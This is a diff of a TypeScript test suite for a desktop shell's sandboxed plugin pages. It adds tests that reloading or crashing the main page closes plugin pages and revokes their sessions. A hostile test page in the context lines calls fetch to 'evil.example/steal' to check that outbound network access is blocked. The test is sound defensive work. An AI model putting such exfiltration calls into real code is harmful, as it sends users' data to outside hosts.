@@ -39,6 +39,8 @@ fetch('https://evil.example/steal').then(() => (window.report.net = 'sent'), () 
 Notification.requestPermission().then((answer) => (window.report.permission = answer));
 host.runtime.ready().then(async () => {
   window.report.ready = true;
+  // The test holds the report before the flood gets the page closed.
+  while (!window.report.held) await new Promise((resolve) => setTimeout(resolve, 5));
   const big = { blob: 'x'.repeat(300000) };
   window.report.oversized = await host.storage.set('k', big).catch((error) => error.code + ' ' + error.status);
   window.report.flood = [];
@@ -135,6 +137,7 @@ describe('plugin pages in the shell', () => {
     await until(() => (view.webContents.pageWindow as unknown as { report?: unknown } | null)?.report !== undefined);
     // Kept before the page goes: the report lives in the page's world.
     const result = (view.webContents.pageWindow as unknown as { report: Record<string, unknown> }).report;
+    result.held = true;
     // The flood is a run of violations (8 in flight at most): the page is closed for it,
     // and its calls still waiting are never answered.
     await until(() => view.webContents.isDestroyed(), 10000);
@@ -174,5 +177,45 @@ describe('plugin pages in the shell', () => {
     await until(() => state().dataset.state === 'closed');
     expect(state().textContent).toBe('已关闭');
     expect(view.webContents.isDestroyed()).toBe(true);
+  });
+});
+
+describe('plugin pages when the main page goes', () => {
+  const showReady = async (platform: HeadlessPlatform, main: HeadlessWebContents, release: BuiltRelease) => {
+    const { session, state } = await grantAndOpen(main, release);
+    const view = platform.views.created.at(-1) as HeadlessWebContentsView;
+    await main.executeJavaScript(`window.rezudorDesktop.pluginPageSetBounds(${JSON.stringify(state.instance_id)}, { x: 0, y: 40, width: 600, height: 400 })`);
+    await main.executeJavaScript(`window.rezudorDesktop.pluginPageSetVisible(${JSON.stringify(state.instance_id)}, true)`);
+    await until(() => platform.windows.last()!.contentView.children.includes(view));
+    return { session, view };
+  };
+  const revokedIds = async (shell: Shell) =>
+    ((await shell.backend.requestBackend({ method: 'GET', url: '/api/plugin-page-revocations', headers: {}, body: '' })) as { json: { data: { session_ids: string[] } } }).json
+      .data.session_ids;
+
+  it('a reload of the main page closes its plugin pages and revokes their sessions; the new page opens one again', async () => {
+    const { platform, shell, main, release } = await startWithRelease({ 'ui/index.html': READY_PAGE, 'ui/app.js': READY_SCRIPT });
+    const first = await showReady(platform, main, release);
+    const reloaded = new Promise((resolve) => main.once('did-finish-load', resolve));
+    main.reload();
+    await until(() => first.view.webContents.isDestroyed(), 10000);
+    expect(platform.windows.last()!.contentView.children).not.toContain(first.view);
+    await expect.poll(() => revokedIds(shell)).toEqual([first.session.session_id]);
+    expect(shell.state.controllers.pluginPages?.diagnostics?.()).toEqual([]);
+
+    await reloaded;
+    await until(() => (main.pageWindow as unknown as { rezudorDesktop?: unknown } | null)?.rezudorDesktop !== undefined, 10000);
+    const second = await showReady(platform, main, release);
+    expect(second.view.webContents.isDestroyed()).toBe(false);
+  });
+
+  it('a crash of the main page closes its plugin pages and revokes their sessions', async () => {
+    const { platform, shell, main, release } = await startWithRelease({ 'ui/index.html': READY_PAGE, 'ui/app.js': READY_SCRIPT });
+    const opened = await showReady(platform, main, release);
+    main.simulateRenderProcessGone({ reason: 'crashed' });
+    await until(() => opened.view.webContents.isDestroyed(), 10000);
+    expect(platform.windows.last()!.contentView.children).not.toContain(opened.view);
+    expect(shell.state.controllers.pluginPages?.diagnostics?.()).toEqual([]);
+    await expect.poll(() => revokedIds(shell)).toEqual([opened.session.session_id]);
   });
 });
